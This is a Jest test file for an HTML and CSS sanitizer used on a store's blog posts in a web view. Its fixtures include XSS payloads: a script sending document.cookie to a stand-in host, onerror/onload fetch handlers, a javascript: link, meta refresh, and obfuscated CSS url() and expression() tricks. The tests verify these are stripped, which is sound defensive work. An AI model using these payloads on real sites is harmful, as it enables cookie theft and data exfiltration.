/*
 * Exercises storeHtml and cleanCss with a fixed list of origins passed in, so the results do not
 * depend on what storeOrigins returns. The first table plants a reference to another host in
 * various tags, attributes and styles and expects it gone; the second test pins the exact output
 * for ordinary post markup; the last table checks the style cleaner alone.
 */
import { cleanCss, storeHtml } from './storeHtml';

/**
 * Compared with URL.origin, so scheme, host and port must all match.
 */
const STORE = ['http://127.0.0.1:8787'];
const OTHER = 'http://127.0.0.2:9';

describe('store HTML in a web view', () => {
  test.each([
    ['a script', `<script>fetch('${OTHER}/s?'+document.cookie)</script>`],
    ['an img error handler', `<img src="x" onerror="fetch('${OTHER}/i')">`],
    ['an svg load handler', `<svg onload="fetch('${OTHER}/v')"><circle r="4"/></svg>`],
    ['a frame', `<iframe src="${OTHER}/f"></iframe>`],
    ['a style attribute url', `<div style="background:url(${OTHER}/c)">x</div>`],
    ['a style element url', `<style>.a{background-image:url("${OTHER}/sheet")}</style>`],
    ['an entity-hidden url', `<div style="background:u&#114;l(${OTHER}/e)">x</div>`],
    ['an escaped url', `<style>.a{background:\\75 rl(${OTHER}/x)}</style>`],
    ['an import', `<style>@import '${OTHER}/i.css';</style>`],
    ['a picture of another host', `<img src="${OTHER}/p.png">`],
    ['a javascript: link', `<a href="javascript:fetch('${OTHER}')">tap</a>`],
    ['a refresh', `<meta http-equiv="refresh" content="0;url=${OTHER}/m">`],
    ['a form', `<form action="${OTHER}/f"><input name="q"></form>`],
  ])('%s is gone', (_label, hostile) => {
    const safe = storeHtml(`<p>Before</p>${hostile}<p>After</p>`, STORE);
    // Looks for the bare host, so a remnant is caught whatever port or path follows it.
    expect(safe).not.toContain('127.0.0.2');
    expect(safe).not.toMatch(/<script|<iframe|<svg|<meta|<form|\son\w+=/i);
    // The paragraphs on both sides prove that removal ends with the element and does not swallow
    // its neighbours.
    expect(safe).toContain('<p>Before</p>');
    expect(safe).toContain('<p>After</p>');
  });

  test("the post's text, layout classes, the store's pictures and links stay", () => {
    const post =
      '<div class="blog-post-content"><h2>Mango Lassi</h2><ul class="image-description">' +
      '<li class="serving-size" style="color: #333">2 servings</li></ul>' +
      '<img src="http://127.0.0.1:8787/media/blog/lassi.jpg" alt="Lassi" width="300">' +
      '<style>.b{background:url(http://127.0.0.1:8787/media/x.png)}</style>' +
      '<a href="https://www.example.com/shop">Shop</a><table><tr><td colspan="2">1 cup</td></tr></table></div>';
    const safe = storeHtml(post, STORE);
    // The style element moves to the front because storeHtml lifts sheets out before filtering and
    // joins them ahead of the body. Its url stays, being on the STORE origin.
    expect(safe).toBe(
      '<style>.b{background:url(http://127.0.0.1:8787/media/x.png)}</style>' +
        '<div class="blog-post-content"><h2>Mango Lassi</h2><ul class="image-description">' +
        '<li class="serving-size" style="color: #333">2 servings</li></ul>' +
        '<img src="http://127.0.0.1:8787/media/blog/lassi.jpg" alt="Lassi" width="300">' +
        '<a href="https://www.example.com/shop">Shop</a><table><tr><td colspan="2">1 cup</td></tr></table></div>',
    );
  });

  // An off-store url becomes none and the rest of the declaration stays. The quoted a)b does not
  // fit the url pattern, so a url( is left over and the whole style is refused with undefined;
  // image-set and expression are refused before any url is examined.
  test.each([
    ['color: red', 'color: red'],
    [`background: url('${OTHER}/x') no-repeat`, 'background: none no-repeat'],
    [
      'background: url(http://127.0.0.1:8787/m.png)',
      'background: url(http://127.0.0.1:8787/m.png)',
    ],
    ['background: url("a)b")', undefined],
    ['background: image-set("http://e.test/x.png" 1x)', undefined],
    ['width: expression(alert(1))', undefined],
  ])('style %s', (css, cleaned) => {
    expect(cleanCss(css, STORE)).toBe(cleaned);
  });
});
